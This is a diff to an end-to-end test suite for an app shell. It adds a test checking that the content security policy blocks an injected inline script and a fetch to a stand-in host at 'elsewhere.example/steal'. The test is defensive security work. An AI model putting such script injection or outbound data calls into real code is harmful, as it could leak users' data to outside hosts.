@@ -13,6 +13,29 @@ describe('the app shell', () => {
     app.expectNoErrors()
   })
 
+  it('runs under its content security policy: no inline script, no connection to other hosts', async () => {
+    const app = await openApp({ journey: 'shell' })
+    await app.open()
+    await app.page.locator('ion-tab-bar').waitFor()
+    const outcome = await app.page.evaluate(async () => {
+      const script = document.createElement('script')
+      script.textContent = 'window.__inlineRan = true'
+      document.head.append(script)
+      let fetched = 'blocked'
+      try {
+        await fetch('https://elsewhere.example/steal')
+        fetched = 'sent'
+      } catch {
+        // refused by connect-src
+      }
+      return { inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true, fetched }
+    })
+    expect(outcome).toEqual({ inlineRan: false, fetched: 'blocked' })
+    // the refusals were reported as policy violations, and nothing else went wrong
+    expect(app.errors.length).toBeGreaterThan(0)
+    expect(app.errors.every((e) => e.includes('Content Security Policy'))).toBe(true)
+  })
+
   it('asks for consent on first start: refusing twice quits, accepting starts and is remembered', async () => {
     const refusing = await openApp({ journey: 'consent', consented: false })
     await refusing.open()
